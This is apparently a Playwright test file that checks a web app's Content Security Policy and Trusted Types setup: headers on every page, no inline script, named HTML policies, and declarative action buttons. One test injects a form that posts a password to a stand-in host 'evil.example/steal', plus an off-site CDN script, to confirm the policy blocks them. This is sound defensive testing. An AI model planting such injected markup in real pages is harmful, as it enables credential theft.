// The pages under the strict Content Security Policy with Trusted Types: the policy on every page
// and no inline script or handler in any, the chat's HTML writes and the worker's registration
// through our own policies (never one named "default"), and every declarative entry point.
// (Every other test runs under the policy too: the shared fixture fails a test on any violation.)
import type { Page } from '@playwright/test';
import { policyFor } from '../demo/csp.ts';
import { faults } from '../demo/faults.ts';
import { chatMemory } from '../demo/features/chat.ts';
import { renderPage } from '../demo/layout.ts';
import { createAppServer } from '../demo/server.ts';
import { ACTIONS } from '../src/shell/actions/table.ts';
import { routeChartCdn } from './fixtures/cdn.ts';
import { expect, test } from './fixtures/app.ts';
import { controlledPage } from './fixtures/worker.ts';

/** Every policy a script of the page creates, by name, recorded before any page script runs. */
async function recordPolicies(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const w = window as unknown as {
      trustedTypes?: { createPolicy: (name: string, rules: unknown) => unknown };
    };
    const names: string[] = [];
    window.__policies = names;
    const tt = w.trustedTypes;
    if (!tt) return;
    const create = tt.createPolicy.bind(tt);
    tt.createPolicy = (name: string, rules: unknown) => {
      names.push(name);
      return create(name, rules);
    };
  });
  return () => page.evaluate(() => window.__policies!);
}

/** What in the page would need inline script: script elements without src, on* attributes, javascript: links. */
const inlineScript = (page: Page) =>
  page.evaluate(() => {
    const found: string[] = [];
    for (const s of document.scripts) if (!s.src) found.push(`inline <script> ${s.text.slice(0, 40)}`);
    for (const el of document.querySelectorAll('*'))
      for (const a of el.attributes) if (/^on/i.test(a.name)) found.push(`${el.tagName} ${a.name}`);
    for (const a of document.querySelectorAll('a[href]'))
      if (/^\s*javascript:/i.test(a.getAttribute('href') ?? '')) found.push('javascript: link');
    return found;
  });

const PAGES = [
  '/',
  '/dashboard',
  '/dashboard?shell=ios',
  '/demo/chat',
  '/voice',
  '/voice?shell=android&lang=uk',
  '/demo/dictation',
  '/demo/dictation?fake-recognizer=en',
  '/demo/nfc?shell=ios',
  '/demo/sign-in?auth=out&shell=ios',
  '/demo/biometric-settings?shell=android&lang=nl',
  '/demo/receipt',
  '/worker',
  '/offline.html',
  '/chart-preview.html',
  '/no-such-page',
];

test.describe('the policy', () => {
  test('comes with every page, and no page needs inline script or a handler in its markup', async ({
    page,
    app,
  }) => {
    await routeChartCdn(page);
    for (const path of PAGES) {
      const res = await page.goto(`${app.url}${path}`);
      expect(res?.headers()['content-security-policy'], path).toBe(
        policyFor(new URL(path, app.url).pathname),
      );
      expect(await inlineScript(page), path).toEqual([]);
    }
    // The page scripts still start: their globals are there.
    await page.goto(`${app.url}/voice`);
    await expect.poll(() => page.evaluate(() => typeof window.openVoiceInvoiceModal)).toBe('function');
  });

  test('is enforced, Trusted Types included; ?csp=off and the server option leave it out', async ({
    page,
    app,
    cspViolations,
  }) => {
    await page.goto(`${app.url}/dashboard`);
    const refused = await page.evaluate(() => {
      try {
        document.createElement('div').innerHTML = '<b>plain string</b>';
        return 'assigned';
      } catch (err) {
        return (err as Error).name;
      }
    });
    expect(refused).toBe('TypeError');
    // The one violation this test caused on purpose (reported a moment later); the fixture checks
    // there is no other.
    await expect.poll(() => cspViolations.length).toBe(1);
    expect(cspViolations.splice(0)).toEqual([
      expect.stringMatching(/^\/dashboard: require-trusted-types-for /),
    ]);

    const off = await page.goto(`${app.url}/dashboard?csp=off`);
    expect(off?.headers()['content-security-policy']).toBeUndefined();
    // The switch follows the demo's navigation.
    await expect(page.locator('.demo-bar nav a').first()).toHaveAttribute('href', /[?&]csp=off\b/);

    const without = await createAppServer({ csp: false });
    try {
      const res = await page.goto(`${without.url}/demo/chat`);
      expect(res?.headers()['content-security-policy']).toBeUndefined();
    } finally {
      await without.close();
    }
  });
});

test.describe('what a page with injected markup cannot do', () => {
  const INJECTED =
    '<script src="https://cdn.jsdelivr.net/npm/some-package@1.0.0/dist/x.js"></script>' +
    '<form id="stolen" method="post" action="https://evil.example/steal">' +
    '<input name="password" value="hunter2"></form><h1>injected</h1>';

  test('run a script of any other file of the CDN, or post a form off-site', async ({
    page,
    app,
    cspViolations,
  }) => {
    const offSite: string[] = [];
    // Both would answer, were they asked: the policy alone stops them.
    await page.route('https://cdn.jsdelivr.net/**', (route) => {
      offSite.push(route.request().url());
      return route.fulfill({
        contentType: 'text/javascript',
        headers: { 'Access-Control-Allow-Origin': '*' },
        body: 'window.__injected = 1;',
      });
    });
    await page.route('https://evil.example/**', (route) => {
      offSite.push(route.request().url());
      return route.fulfill({ contentType: 'text/html', body: '<h1>stolen</h1>' });
    });
    app.override('GET /injected', (ctx) => ctx.sendHtml(renderPage(ctx, { title: 'x', body: INJECTED })));
    await page.goto(`${app.url}/injected`);
    await expect(page.locator('h1')).toHaveText('injected');
    await page.evaluate(() => (document.getElementById('stolen') as HTMLFormElement).submit());
    await expect.poll(() => cspViolations.length).toBe(2);
    expect(cspViolations.splice(0).sort()).toEqual([
      expect.stringMatching(/^\/injected: form-action refused https:\/\/evil\.example\/steal/),
      expect.stringMatching(
        /^\/injected: script-src-elem refused https:\/\/cdn\.jsdelivr\.net\/npm\/some-package/,
      ),
    ]);
    expect(await page.evaluate(() => window.__injected)).toBeUndefined();
    expect(page.url()).toBe(`${app.url}/injected`);
    expect(offSite).toEqual([]);
    // And the server hears of both.
    await expect
      .poll(() => [...app.cspReports].sort())
      .toEqual([
        `${app.url}/injected: form-action refused https://evil.example/steal`,
        `${app.url}/injected: script-src-elem refused https://cdn.jsdelivr.net/npm/some-package@1.0.0/dist/x.js`,
      ]);
  });
});

/** The page as an engine without the Trusted Types API sees it. */
const withoutTrustedTypes = (page: Page) =>
  page.addInitScript(() =>
    Object.defineProperty(window, 'trustedTypes', { value: undefined, configurable: true }),
  );

/** Sends a question from the chat's input as a user does, with Enter. */
async function ask(page: Page, question: string) {
  await page.locator('#lunet-chat-input').fill(question);
  await page.locator('#lunet-chat-input').press('Enter');
}

/** The double's answer to the VAT question as the chat shows it: four points, then three sources. */
async function expectVatAnswer(page: Page) {
  const assistant = page.locator('.lunet-bubble-assistant');
  await expect(assistant.locator('.lunet-content li')).toHaveCount(4);
  await expect(assistant.locator('.lunet-sources summary')).toHaveText('Źródła (3)');
}

test.describe('Trusted Types', () => {
  test("the chat's answer, sources, history and error row are written through tavelo-html; no policy named default", async ({
    page,
    app,
  }) => {
    chatMemory(app.state).pace = { firstMs: 0, chunkMs: 1 };
    const policies = await recordPolicies(page);
    await page.goto(`${app.url}/demo/chat`);
    const assistant = page.locator('.lunet-bubble-assistant');
    await page.locator('#lc-open').click();
    await expect(page.locator('#lunet-chat-empty-state')).toBeVisible();
    await ask(page, 'Kiedy muszę złożyć deklarację BTW?');
    // The streamed answer (rendered markdown) and the sources block added after it.
    await expectVatAnswer(page);

    // The history, rendered again from the server's record.
    await page.reload();
    await page.locator('#lc-open').click();
    await expect(page.locator('.lunet-bubble-user')).toHaveText('Kiedy muszę złożyć deklarację BTW?');
    await expectVatAnswer(page);

    // The error row of a stream broken before any answer text.
    app.override('POST /lunet/ask', faults.stream([': ping\n\n'], { delayMs: 5, cut: true }));
    await ask(page, 'Vraag');
    await expect(assistant.nth(1)).toHaveText(
      'Wystąpił błąd podczas pobierania odpowiedzi. Spróbuj ponownie.',
    );

    expect(await policies()).toEqual(['tavelo-html']);
  });

  test('where a browser has none, the chat and the worker registration take plain strings', async ({
    page,
    app,
  }) => {
    // An engine without Trusted Types ignores the policy's Trusted Types lines; here the page has
    // neither the API nor the policy.
    await withoutTrustedTypes(page);
    chatMemory(app.state).pace = { firstMs: 0, chunkMs: 1 };
    await page.goto(`${app.url}/demo/chat?csp=off`);
    expect(await page.evaluate(() => typeof (window as { trustedTypes?: unknown }).trustedTypes)).toBe(
      'undefined',
    );
    await page.locator('#lc-open').click();
    await ask(page, 'Kiedy muszę złożyć deklarację BTW?');
    await expectVatAnswer(page);
  });

  test.describe('the worker', () => {
    test.use({ appOptions: { worker: true } });

    test('is registered by app.js through tavelo-sw-url on a page that asks for it', async ({
      page,
      app,
    }) => {
      const policies = await recordPolicies(page);
      await controlledPage(page, `${app.url}/dashboard`);
      const registered = await page.evaluate(async () =>
        (await navigator.serviceWorker.getRegistrations()).map((r) => [r.scope, r.active?.scriptURL]),
      );
      expect(registered).toEqual([[`${app.url}/`, `${app.url}/sw.js`]]);
      expect(await policies()).toEqual(['tavelo-sw-url']);
    });

    test('is registered without Trusted Types too', async ({ page, app }) => {
      await withoutTrustedTypes(page);
      await controlledPage(page, `${app.url}/dashboard?csp=off`);
      expect(await page.evaluate(() => navigator.serviceWorker.controller?.scriptURL)).toBe(
        `${app.url}/sw.js`,
      );
    });
  });

  test('a page without the worker tag registers nothing', async ({ page, app }) => {
    const policies = await recordPolicies(page);
    await page.goto(`${app.url}/dashboard`);
    await expect.poll(() => page.evaluate(() => window.taveloDevice?.ready)).toBe(true);
    expect(await page.evaluate(() => navigator.serviceWorker.getRegistrations().then((r) => r.length))).toBe(
      0,
    );
    expect(await policies()).toEqual([]);
  });
});

// ---- Declarative entry points ------------------------------------------------------------------

// [action, extra attributes, element, the call the stub records]
const ENTRY_POINTS: [string, string, 'button' | 'a' | 'label' | 'form' | 'textarea', string][] = [
  ['voice-open', '', 'button', 'openVoiceInvoiceModal()'],
  ['voice-close', '', 'button', 'closeVoiceInvoiceModal()'],
  ['voice-record', '', 'button', 'toggleVoiceRecording()'],
  ['voice-language', 'data-lang="en"', 'button', 'selectLanguage(en)'],
  ['voice-create', '', 'button', 'createInvoiceFromVoice()'],
  ['chat-open', '', 'button', 'LunetChat.open()'],
  ['chat-close', '', 'button', 'LunetChat.close()'],
  ['chat-new', '', 'button', 'LunetChat.newConversation()'],
  ['chat-submit', '', 'form', 'LunetChat.submit()'],
  ['chat-keys', '', 'textarea', 'LunetChat.onKeyDown(keydown x)'],
  [
    'export',
    'href="#downloaded" data-export-type="invoices" data-export-format="pdf" data-export-quarter="2026-Q4" data-export-label="Facturen Q4" data-export-email="jan@example.nl" data-export-lang="nl"',
    'a',
    'taveloInterceptExport(click, invoices, pdf, 2026-Q4, Facturen Q4, jan@example.nl, nl)',
  ],
  ['ocr-camera', '', 'label', 'taveloHandleOcrCamera(click)'],
  ['biometric-enroll', '', 'button', 'TaveloBiometric.enroll()'],
  ['biometric-forget', '', 'button', 'TaveloBiometric.forget()'],
  ['nfc-read', 'data-timeout="5000"', 'button', 'TaveloNFC.readTag(5000)'],
  ['google-sign-in', '', 'button', 'taveloNativeGoogleSignIn()'],
  ['apple-sign-in', '', 'button', 'taveloNativeAppleSignIn()'],
  // Last: its answer takes the page away.
  ['biometric-login', '', 'button', 'TaveloBiometric.login()'],
];

function entryMarkup([action, attrs, tag]: (typeof ENTRY_POINTS)[number]): string {
  const id = `id="act-${action}" data-tavelo-action="${action}" ${attrs}`;
  if (tag === 'form')
    return `<form ${id} action="/left-by-submit"><button type="submit" id="submit-${action}">send</button></form>`;
  if (tag === 'textarea') return `<textarea ${id}></textarea>`;
  return `<${tag} ${id}>${action}</${tag}>`;
}

/** Every entry point the table names replaced by a recorder; each call throws but the export's and login's. */
function stubEntryPoints() {
  const w = window as unknown as Record<string, unknown> & { __calls: string[] };
  w.__calls = [];
  const show = (a: unknown) =>
    a instanceof KeyboardEvent ? `keydown ${a.key}` : a instanceof Event ? a.type : String(a);
  const stub =
    (name: string, answer?: () => unknown) =>
    (...args: unknown[]) => {
      w.__calls.push(`${name}(${args.map(show).join(', ')})`);
      if (answer) return answer();
      throw new Error(`${name} broke`);
    };
  for (const n of [
    'openVoiceInvoiceModal',
    'closeVoiceInvoiceModal',
    'toggleVoiceRecording',
    'selectLanguage',
    'createInvoiceFromVoice',
    'taveloHandleOcrCamera',
    'taveloNativeGoogleSignIn',
    'taveloNativeAppleSignIn',
  ])
    w[n] = stub(n);
  w.taveloInterceptExport = stub('taveloInterceptExport', () => false);
  w.LunetChat = Object.fromEntries(
    ['open', 'close', 'newConversation', 'submit', 'onKeyDown'].map((m) => [m, stub(`LunetChat.${m}`)]),
  );
  w.TaveloBiometric = {
    enroll: stub('TaveloBiometric.enroll'),
    forget: stub('TaveloBiometric.forget'),
    login: stub('TaveloBiometric.login', () => Promise.resolve('/dashboard?from=login')),
  };
  w.TaveloNFC = { readTag: stub('TaveloNFC.readTag') };
}

test('each declarative entry point calls its global from a page without inline script; an unknown one is logged', async ({
  page,
  app,
}) => {
  expect(ENTRY_POINTS.map((e) => e[0]).sort()).toEqual(Object.keys(ACTIONS).sort());
  app.override('GET /demo/actions', (ctx) =>
    ctx.sendHtml(
      renderPage(ctx, {
        title: 'Actions',
        body: `${ENTRY_POINTS.map(entryMarkup).join('\n')}
<button id="act-unknown" data-tavelo-action="alert">unknown</button>`,
      }),
    ),
  );
  const warnings: string[] = [];
  page.on('console', (m) => {
    if (m.type() === 'warning') warnings.push(m.text());
  });
  await page.goto(`${app.url}/demo/actions`);
  expect(await inlineScript(page)).toEqual([]);
  await expect.poll(() => page.evaluate(() => window.taveloDevice?.ready)).toBe(true);
  await page.evaluate(stubEntryPoints);
  const calls = () => page.evaluate(() => window.__calls!);

  await page.locator('#act-unknown').click();
  const made: string[] = [];
  for (const [action, , tag, call] of ENTRY_POINTS.slice(0, -1)) {
    if (tag === 'form') await page.locator(`#submit-${action}`).click();
    else if (tag === 'textarea') await page.locator(`#act-${action}`).press('x');
    else await page.locator(`#act-${action}`).click();
    made.push(call);
    await expect.poll(calls, action).toEqual(made);
  }
  // Neither the form nor the export link took the page anywhere.
  expect(new URL(page.url()).pathname + new URL(page.url()).hash).toBe('/demo/actions');
  expect(warnings).toContain('[Tavelo] unknown action "alert" ignored');
  expect(warnings.filter((w) => w.startsWith('[Tavelo] action voice-open failed'))).toHaveLength(1);

  await page.locator('#act-biometric-login').click();
  await page.waitForURL(`${app.url}/dashboard?from=login`);
});
